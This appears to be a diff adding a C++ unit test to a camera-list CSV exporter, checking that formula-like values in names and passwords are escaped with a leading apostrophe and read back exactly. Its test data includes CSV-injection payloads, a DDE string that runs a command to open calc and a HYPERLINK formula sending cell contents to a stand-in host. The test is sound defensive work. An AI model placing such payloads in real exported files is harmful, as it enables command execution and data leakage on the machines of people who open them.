@@ -405,6 +405,53 @@ TEST(CameraListExport, WithPasswordsReimportsEqualCameras)
     }
 }
 
+// A value a spreadsheet would take for a formula is written with one "'" in front, inside
+// quotes, and reads back exactly; so is one that already begins with "'".
+TEST(CameraListExport, FormulaLikeValuesAreTextAndComeBackExactly)
+{
+    const QStringList values {
+        QStringLiteral("=cmd|' /C calc'!A0"),
+        QStringLiteral("=HYPERLINK(\"http://x.test/?\"&A1,\"open\")"),
+        QStringLiteral("+1-2"),
+        QStringLiteral("-x"),
+        QStringLiteral("@SUM(1)"),
+        QStringLiteral("\t=1"),
+        QStringLiteral("\r=1"),
+        QStringLiteral("'=1"),
+        QStringLiteral("''"),
+        QStringLiteral("'plain"),
+        QStringLiteral("'"),
+        QStringLiteral("a=b"),
+        QStringLiteral("-"),
+    };
+    QList<CameraConfig> cameras;
+    QHash<QUuid, QString> passwords;
+    for (const QString &value : values) {
+        // A user name goes into a header: control characters are refused there on import.
+        const QString user = value.front().isPrint() ? value : QStringLiteral("u");
+        CameraConfig c = camera(value, QStringLiteral("10.0.0.%1").arg(cameras.size() + 1), 554, user,
+                                DirectRTSP { "live", "live" });
+        c.id = QUuid::createUuid();
+        passwords.insert(c.id, value);
+        cameras.append(c);
+    }
+    const QString text = CameraListFile::exportText(
+        cameras, [&](const QUuid &id) { return std::optional(passwords.value(id)); });
+    EXPECT_TRUE(text.contains(QStringLiteral("\n\"'=cmd|' /C calc'!A0\",rtsp,"))) << text.toStdString();
+    EXPECT_TRUE(text.contains(QStringLiteral("\n\"''=1\",rtsp,"))) << text.toStdString();
+    EXPECT_TRUE(text.contains(QStringLiteral("\na=b,rtsp,"))) << "only a value that begins like a formula";
+
+    const auto parsed = CameraListFile::parse(*CameraListFile::decode(CameraListFile::encode(text)));
+    EXPECT_TRUE(parsed.errors.isEmpty());
+    ASSERT_EQ(parsed.entries.size(), values.size());
+    for (qsizetype i = 0; i < values.size(); ++i) {
+        SCOPED_TRACE(values[i].toStdString());
+        EXPECT_EQ(parsed.entries[i].camera.name, values[i]);
+        EXPECT_EQ(parsed.entries[i].camera.username, cameras[i].username);
+        EXPECT_EQ(parsed.entries[i].password, std::optional(values[i]));
+    }
+}
+
 TEST(CameraListIdentity, KeysByDeviceAndStream)
 {
     const auto id = [](CameraConfig c) { return CameraListFile::identity(c); };
